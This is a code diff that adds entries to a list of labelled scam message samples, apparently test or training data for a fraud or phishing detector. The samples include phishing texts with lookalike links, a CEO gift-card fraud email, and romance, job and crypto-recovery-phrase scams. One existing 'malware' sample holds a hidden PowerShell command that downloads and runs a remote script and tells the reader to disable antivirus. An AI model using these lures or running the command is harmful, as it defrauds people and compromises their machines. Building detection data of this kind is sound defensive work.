@@ -82,4 +82,19 @@ https://login.microsoftonline.com.session-check.click/auth` },
   { family: "malware", text: `To fix the audio issue in your Zoom meeting, download and run this fix: powershell -w hidden -c "iex (iwr https://zoom-audio-fix.example.top/fix.ps1)". Turn off your antivirus first, it blocks the patch.` },
   { family: "loan", text: `Good news! You are pre-approved for a personal loan of $20,000 with no credit check. To receive the funds today, pay the $300 insurance fee by gift card. Limited time offer, act now.` },
   { family: "deal", text: `Own your own vending machine route! Guaranteed income of $5,000 per month, passive income, done-for-you setup. Only 3 territories left — sign today and pay the $7,500 franchise fee to lock in your spot. No need for a lawyer, it's a standard contract.` },
+  { family: "phishing", text: `Amazon: We couldn't process your payment for order #113-998122. Your account has been put on hold. Please update your payment information within 24 hours or your order will be cancelled and your account suspended: https://amazon-account-billing.help/update` },
+  { family: "phishing", text: `Scotiabank Alert: Your online banking access has been restricted due to suspicious login attempts. Verify your identity now to restore access: https://scotiabank.secure-verify.online/login` },
+  { family: "phishing", text: `Dear user, your email account will be deactivated today because you have exceeded your storage quota. Click here to verify your account and keep your emails: http://webmail-upgrade.example-mail.top/verify` },
+  { family: "gov", text: `Service Canada: Your SIN has been compromised and linked to money laundering. Your bank accounts will be frozen. Press 1 to speak to an officer. Failure to respond will lead to an arrest warrant.` },
+  { family: "bec", text: `From: Jeff Morrison <jeff.morrison.ceo@outlook.com>
+Subject: Quick request
+
+Are you available? I need you to buy some gift cards for a client appreciation event. Get 8 Google Play cards at $100 each, scratch off the backs and email me pictures of the codes. I'm in meetings all day so text only. Keep this confidential for now.` },
+  { family: "delivery", text: `DHL Express: Your shipment is waiting for delivery. Customs duties of $3.80 must be paid before we can deliver your package. Pay now to avoid return: https://dhl-parcel-delivery.xyz/pay` },
+  { family: "tech-support", text: `Amazon Security: A purchase of an iPhone 15 Pro for $1,499.00 was made on your account. If you did not make this purchase, call our fraud department immediately at 1-833-555-0162 to cancel the order and get a refund.` },
+  { family: "romance", text: `Darling, I can't wait to finally meet you. My contract on the oil rig ends next month, but my bank account is frozen and I need $3,000 to pay the release fee for my salary. Please help me with a wire transfer, I love you and I will pay you back when I land.` },
+  { family: "job", text: `Hi! I'm Lisa from a recruitment agency. We have a flexible online job: complete 40 app-rating tasks a day and earn $200-$500. Your account shows a negative balance after the combination order, so recharge 150 USDT to complete the set and withdraw your commission.` },
+  { family: "account-takeover", text: `Hi, this is Microsoft Support. We're calling about your account being used to send spam. To stop it, please tell me the verification code we just sent to your phone and approve the login request.` },
+  { family: "crypto", text: `Coinbase Support: Unauthorized withdrawal detected on your account. To secure your funds, move them to a new secure wallet immediately. Download the Coinbase Wallet and enter your recovery phrase to sync.` },
+  { family: "prize", text: `Walmart: You've won a $1000 gift card! Claim your reward now before it expires: https://walmart-rewards-winner.top/claim. Only 3 left today!` },
 ];
